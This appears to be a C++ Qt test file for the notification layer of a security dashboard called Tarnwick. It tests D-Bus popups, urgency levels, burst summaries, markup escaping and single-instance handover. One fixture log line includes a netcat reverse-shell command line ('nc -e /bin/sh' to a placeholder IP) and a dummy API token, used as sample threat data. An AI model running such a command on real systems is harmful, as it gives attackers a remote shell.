// SPDX-License-Identifier: MIT
// Runs on a private session bus (dbus-run-session), on which the test itself
// owns org.freedesktop.Notifications.

#include "AppTestSupport.h"

#include "DBusNotifier.h"
#include "PanelInstance.h"
#include "RunTask.h"

#include <QDBusConnection>
#include <QDBusConnectionInterface>
#include <QDBusMessage>
#include <QProcess>
#include <QRegularExpression>
#include <QSignalSpy>
#include <QTest>
#include <QWindow>

using namespace tarnwick;
using namespace tarnwick::test;
using namespace std::chrono_literals;

namespace {

// A notification server that records what it is asked to show.
class FakeNotificationServer : public QObject {
    Q_OBJECT
    Q_CLASSINFO("D-Bus Interface", "org.freedesktop.Notifications")

public:
    // The arguments of one Notify call; the timeout is not kept.
    struct Call {
        QString appName;
        uint replacesId;
        QString icon;
        QString summary;
        QString body;
        QStringList actions;
        QVariantMap hints;
    };
    QList<Call> calls;
    // Returned as-is by GetCapabilities; empty unless a test fills it, as the markup test does
    // with body-markup.
    QStringList capabilities;

    explicit FakeNotificationServer(QDBusConnection bus) : m_bus(bus) {}

    // Sends ActionInvoked with the "default" action for any id, including ids the server never
    // gave out, so tests can check that the notifier ignores ids that are not its own.
    void emitActionInvoked(uint id)
    {
        QDBusMessage signal = QDBusMessage::createSignal(QStringLiteral("/org/freedesktop/Notifications"),
                                                         QStringLiteral("org.freedesktop.Notifications"),
                                                         QStringLiteral("ActionInvoked"));
        signal << id << QStringLiteral("default");
        m_bus.send(signal);
    }

public Q_SLOTS:
    // Ids are 100 plus the number of calls after this one is recorded: the first call gets 101 and
    // the second 102, which the tests use to name the ids they click.
    uint Notify(const QString& appName, uint replacesId, const QString& icon, const QString& summary,
                const QString& body, const QStringList& actions, const QVariantMap& hints, int timeout)
    {
        Q_UNUSED(timeout);
        calls.append({appName, replacesId, icon, summary, body, actions, hints});
        return uint(100 + calls.size());
    }
    QStringList GetCapabilities() { return capabilities; }
    void CloseNotification(uint) {}
    // Non-const reference parameters become extra D-Bus output arguments after the returned name.
    QString GetServerInformation(QString& vendor, QString& version, QString& specVersion)
    {
        vendor = QStringLiteral("test");
        version = QStringLiteral("1");
        specVersion = QStringLiteral("1.2");
        return QStringLiteral("fake");
    }

private:
    // The connection the object is registered on, so ActionInvoked comes from the owner of the
    // notification service.
    QDBusConnection m_bus;
};

class Notifications : public ::testing::Test {
protected:
    // The object is registered before the service name is claimed, so a client that sees the name
    // already finds the interface at its path.
    void SetUp() override
    {
        ASSERT_TRUE(QDBusConnection::sessionBus().isConnected()) << "needs a session bus (dbus-run-session)";
        server = std::make_unique<FakeNotificationServer>(serverBus);
        ASSERT_TRUE(serverBus.isConnected());
        ASSERT_TRUE(serverBus.registerObject(QStringLiteral("/org/freedesktop/Notifications"), server.get(),
                                             QDBusConnection::ExportAllSlots));
        ASSERT_TRUE(serverBus.registerService(QStringLiteral("org.freedesktop.Notifications")));
    }
    // Releases the name and object and drops the named connection, so the next test's fixture can
    // connect under the same name and claim the service again.
    void TearDown() override
    {
        serverBus.unregisterService(QStringLiteral("org.freedesktop.Notifications"));
        serverBus.unregisterObject(QStringLiteral("/org/freedesktop/Notifications"));
        QDBusConnection::disconnectFromBus(QStringLiteral("notification-server"));
    }

    // The server speaks from a connection of its own, as a real one would.
    QDBusConnection serverBus =
        QDBusConnection::connectToBus(QDBusConnection::SessionBus, QStringLiteral("notification-server"));
    std::unique_ptr<FakeNotificationServer> server;
};

// The first refresh only reads the existing log; the two lines written after it are new, so each
// gives one Notify.
TEST_F(Notifications, EachThreatIsANewNotificationAtItsUrgencyAndAClickShowsThatFinding)
{
    QTemporaryDir dir;
    auto backend = std::make_unique<FakeOsBackend>();
    auto tray = std::make_unique<TrayService>(std::make_unique<DBusNotifier>());
    tray->overrideHostAvailable(true);
    ManualClock clock(QDateTime::currentDateTime());
    DashboardState state(EngineData::atFolder(dir.path()), std::move(backend), clock, std::move(tray));
    QWindow window;
    window.resize(300, 200);
    state.windowBehaviour()->attachWindow(&window);
    runTask(state.setupTray());
    runTask(state.monitor()->refresh()); // first pass: nothing to notify

    // Five seconds after the clock's current time, so these lines come after the first pass.
    const QDateTime t = clock.now().addSecs(5);
    appendFile(state.data().logFile(),
               logLine(t, Source::process, Severity::critical, QStringLiteral("Reverse shell"),
                       QStringLiteral("Process: nc.exe\nCmdline: nc -e /bin/sh 203.0.113.7 4444\n"
                                      "Environment: API_TOKEN=s3cret\nAction: suspended <pid 42> & more")));
    appendFile(state.data().logFile(),
               logLine(t.addSecs(1), Source::network, Severity::high, QStringLiteral("Tunnel")));
    runTask(state.monitor()->refresh());
    ASSERT_TRUE(waitUntil([&] { return server->calls.size() == 2; }));

    const auto& first = server->calls.at(0);
    EXPECT_EQ(first.appName, QStringLiteral("Tarnwick"));
    EXPECT_EQ(first.replacesId, 0u);
    EXPECT_EQ(first.icon, QStringLiteral("tarnwick"));
    EXPECT_TRUE(first.hints.contains(QStringLiteral("image-data")));
    EXPECT_EQ(first.summary, QStringLiteral("Tarnwick \u00B7 CRITICAL"));
    // Short and private: no command line, no environment.
    EXPECT_EQ(first.body, QStringLiteral("Reverse shell\nProgram: nc.exe\nAction: suspended <pid 42> & more"));
    EXPECT_TRUE(first.actions.contains(QStringLiteral("default")));
    EXPECT_FALSE(first.hints.value(QStringLiteral("suppress-sound")).toBool());
    // The critical alert is sent at urgency 2 and the high one at 1.
    EXPECT_EQ(first.hints.value(QStringLiteral("urgency")).toInt(), 2);
    EXPECT_EQ(server->calls.at(1).summary, QStringLiteral("Tarnwick \u00B7 HIGH"));
    EXPECT_EQ(server->calls.at(1).hints.value(QStringLiteral("urgency")).toInt(), 1);
    // Both calls have replacesId 0, so each threat is a new popup and does not replace the one
    // before.
    EXPECT_EQ(server->calls.at(1).replacesId, 0u);

    // Closing only hides the window, so the click below has to bring it back.
    window.close();                     // hidden to the tray
    ASSERT_FALSE(window.isVisible());
    auto* notifier = static_cast<DBusNotifier*>(state.tray()->notifier());
    // Ids are learnt as Notify replies come back, so the test waits for both, 101 and 102.
    ASSERT_TRUE(waitUntil([&] { return notifier->pendingIds().size() == 2; }));

    QSignalSpy detail(&state, &DashboardState::detailRequested);
    // 999 was never given out; 101 is the Reverse shell popup, so exactly one detail request with
    // that title follows.
    server->emitActionInvoked(999);     // not ours: ignored, and nothing else follows
    server->emitActionInvoked(101);
    ASSERT_TRUE(waitUntil([&] { return window.isVisible(); }));
    ASSERT_EQ(detail.count(), 1);       // only the second signal did anything
    EXPECT_EQ(detail.at(0).at(0).toMap().value(QStringLiteral("title")).toString(), QStringLiteral("Reverse shell"));
}

// Forty criticals with the same timestamp: each single popup counts 1 and each "N more threats"
// summary counts N, so, for example, three popups and a summary of 37 add up to 40, and none is
// lost or counted twice.
TEST_F(Notifications, FortyCriticalsInOneSecondGiveAtMostFivePopupsThatCountThemAll)
{
    QTemporaryDir dir;
    auto tray = std::make_unique<TrayService>(std::make_unique<DBusNotifier>());
    tray->overrideHostAvailable(true);
    // Real time is needed because the summary waits on a timer; the second wait allows 15 seconds
    // for it.
    SystemClock clock; // the summary comes on its own timer, at the window's end
    DashboardState state(EngineData::atFolder(dir.path()), std::make_unique<FakeOsBackend>(), clock,
                         std::move(tray));
    runTask(state.setupTray());
    runTask(state.monitor()->refresh());

    const QDateTime t = clock.now().addSecs(1);
    QByteArray lines;
    for (int i = 0; i < 40; ++i)
        lines += logLine(t, Source::process, Severity::critical, QStringLiteral("Burst %1").arg(i));
    appendFile(state.data().logFile(), lines);
    runTask(state.monitor()->refresh());
    ASSERT_TRUE(waitUntil([&] { return server->calls.size() >= 3; }));
    // The summary follows when the ten seconds of the first popup are over.
    ASSERT_TRUE(waitUntil([&] { return server->calls.size() >= 4; }, 15000));
    // With no new lines, this refresh must add no call before the bound of five is checked.
    runTask(state.monitor()->refresh()); // nothing new: nothing more

    ASSERT_LE(server->calls.size(), 5);
    int counted = 0;
    static const QRegularExpression summary(QStringLiteral("^Tarnwick \u00B7 (\\d+) more threats$"));
    for (const auto& call : server->calls) {
        EXPECT_EQ(call.hints.value(QStringLiteral("urgency")).toInt(), 2) << call.summary.toStdString();
        EXPECT_EQ(call.replacesId, 0u);
        const auto match = summary.match(call.summary);
        if (match.hasMatch()) {
            EXPECT_EQ(call.body, QStringLiteral("Open Tarnwick to review them."));
            counted += match.captured(1).toInt();
        } else {
            EXPECT_EQ(call.summary, QStringLiteral("Tarnwick \u00B7 CRITICAL"));
            ++counted;
        }
    }
    EXPECT_EQ(counted, 40);
}

TEST_F(Notifications, MarkupIsEscapedOnlyForServersThatRenderIt)
{
    // The server claims body-markup, so <, > and & are sent as entities; the notifier asks for
    // capabilities without blocking, hence the wait before notifying.
    server->capabilities = {QStringLiteral("body"), QStringLiteral("body-markup"), QStringLiteral("actions")};
    DBusNotifier notifier;
    ASSERT_TRUE(waitUntil([&] { return notifier.capabilitiesKnown(); })); // asked without blocking
    notifier.notify(Notification{QStringLiteral("t"), QStringLiteral("a <b> & c"), Notification::Urgency::normal, 1, QString()});
    ASSERT_TRUE(waitUntil([&] { return server->calls.size() == 1; }));
    EXPECT_EQ(server->calls.at(0).body, QStringLiteral("a &lt;b&gt; &amp; c"));
}

// Sends kRemembered + 6 notifications with keys 1..n; the server answers with ids 101..100+n, and
// only the newest kRemembered ids are kept, oldest dropped first, so 101 is gone.
TEST_F(Notifications, TheServersIdsAreRememberedUpToABound)
{
    DBusNotifier notifier;
    QSignalSpy activated(&notifier, &Notifier::activated);
    const int n = int(DBusNotifier::kRemembered) + 6;
    for (int i = 1; i <= n; ++i)
        notifier.notify(Notification{QStringLiteral("t"), QStringLiteral("b"), Notification::Urgency::normal, quint64(i), QString()});
    ASSERT_TRUE(waitUntil([&] { return notifier.pendingIds().size() == DBusNotifier::kRemembered
                                       && notifier.pendingIds().contains(uint(100 + n)); }));
    EXPECT_FALSE(notifier.pendingIds().contains(101u)); // the oldest went first

    server->emitActionInvoked(101);       // forgotten: ignored
    // The last id is still remembered, so activated fires once with key n, the value passed in the
    // nth notify.
    server->emitActionInvoked(uint(100 + n));
    ASSERT_TRUE(waitUntil([&] { return activated.count() >= 1; }));
    ASSERT_EQ(activated.count(), 1);
    EXPECT_EQ(activated.at(0).at(0).toULongLong(), quint64(n));
}

TEST_F(Notifications, ASecondPanelStartHandsOverAndLeavesOnePanel)
{
    // The real panel, from a folder without an engine beside it, on a data
    // folder of its own.
    QTemporaryDir bin;
    QTemporaryDir data;
    QTemporaryDir config;
    const QString panel = bin.filePath(QStringLiteral("tarnwick"));
    ASSERT_TRUE(QFile::copy(QStringLiteral(TARNWICK_PANEL), panel));
    // Offscreen platform, temporary data and config folders, and debug logging, so the handover
    // message shows up in the first panel's output.
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("offscreen"));
    env.insert(QStringLiteral("ProgramData"), data.path());
    env.insert(QStringLiteral("XDG_CONFIG_HOME"), config.path());
    env.insert(QStringLiteral("QT_LOGGING_RULES"), QStringLiteral("tarnwick.app.debug=true"));

    QProcess first;
    first.setProcessEnvironment(env);
    first.setProcessChannelMode(QProcess::MergedChannels);
    first.start(panel, {});
    QDBusConnectionInterface* bus = QDBusConnection::sessionBus().interface();
    ASSERT_TRUE(waitUntil([&] { return bus->isServiceRegistered(PanelInstance::serviceName).value(); }, 15000))
        << first.readAll().toStdString();
    // The first panel must own the single-instance service name on the bus.
    const uint owner = bus->servicePid(PanelInstance::serviceName).value();
    EXPECT_EQ(owner, uint(first.processId()));

    QProcess second;
    second.setProcessEnvironment(env);
    second.setProcessChannelMode(QProcess::MergedChannels);
    second.start(panel, {});
    // The second start is expected to hand over and exit normally with code 0, without taking the
    // name.
    ASSERT_TRUE(waitUntil([&] { return second.state() == QProcess::NotRunning; }, 15000));
    EXPECT_EQ(second.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(second.exitCode(), 0);

    QByteArray said;
    // Output is read piece by piece as it arrives, so it is gathered until the handover line
    // appears.
    ASSERT_TRUE(waitUntil([&] {
        said += first.readAll();
        return said.contains("a second start asked for the window");
    }));
    EXPECT_EQ(first.state(), QProcess::Running);
    EXPECT_EQ(bus->servicePid(PanelInstance::serviceName).value(), owner);

    // Asked to end first, killed only if it is still running once the wait runs out.
    first.terminate();
    if (!waitUntil([&] { return first.state() == QProcess::NotRunning; }))
        first.kill();
}

} // namespace

#include "NotifierDBusTest.moc"
